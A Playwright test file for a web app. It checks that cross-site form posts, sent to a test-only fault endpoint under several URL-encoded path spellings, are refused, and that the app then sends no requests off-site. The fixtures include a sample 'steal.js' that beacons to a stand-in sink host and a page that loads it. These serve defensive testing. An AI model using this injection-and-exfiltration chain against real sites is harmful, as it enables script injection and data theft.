import type { Page } from '@playwright/test';
import { seed } from '../devserver/seed';
import { card, expect, faults, openHome, origin, test } from './harness';

// A site elsewhere: its page, and where a stolen token would be sent.
const SITE = 'http://site.example';
const SINK = 'https://sink.example';

// Spellings of the test controls that a form's action keeps as written.
const SPELLINGS = ['/__test/faults', '/%5F_test/faults', '/_%5Ftest/faults', '/__tes%74/faults', '/%5f%5f%74est/faults', '/%5F%5F%74%65%73%74/faults'];

// The chain: a script at the app's own origin, and the app's page replaced by one that loads it.
const CHAIN = [
  { path: '/steal.js', body: `new Image().src = '${SINK}/took?' + Math.random();`, contentType: 'text/javascript' },
  { path: '/', body: '<!doctype html><script src="/steal.js"></script>', contentType: 'text/html' },
];

const escape = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;');

/** Has the other site's page post an ordinary form to `action`; yields the status the server answered. */
async function postFromElsewhere(page: Page, action: string, fields: Record<string, string>): Promise<number> {
  const inputs = Object.entries(fields)
    .map(([name, value]) => `<input name="${name}" value="${escape(value)}">`)
    .join('');
  await page.route(`${SITE}/form`, (route) =>
    route.fulfill({ contentType: 'text/html', body: `<form method="POST" action="${escape(action)}">${inputs}</form><script>document.forms[0].submit()</script>` }),
  );
  const answer = page.waitForResponse((response) => response.request().method() === 'POST' && response.url().startsWith(origin));
  await page.goto(`${SITE}/form`);
  const status = (await answer).status();
  await page.unroute(`${SITE}/form`);
  return status;
}

test('a form from another site installs no fault by any spelling, and the app then sends nothing away', async ({ page }) => {
  await openHome(page);
  await page.route(`${SINK}/**`, (route) => route.fulfill({ status: 204 }));

  const answers: [string, number][] = [];
  for (const path of SPELLINGS) {
    for (const fault of CHAIN) answers.push([path, await postFromElsewhere(page, origin + path, fault)]);
  }
  expect(answers).toEqual(SPELLINGS.flatMap((path) => CHAIN.map(() => [path, 415])));
  expect(await faults.clear()).toEqual({ cleared: 0 });

  await faults.clearRequests();
  const away: string[] = [];
  page.on('request', (request) => {
    if (new URL(request.url()).origin !== origin) away.push(request.url());
  });
  await page.goto(origin);
  await expect(card(page, seed.courses[0].title)).toBeVisible({ timeout: 15_000 });
  await expect.poll(async () => (await faults.requests()).some((r) => r.url === '/api/web-notices?page=0')).toBe(true);
  expect(away).toEqual([]);
});
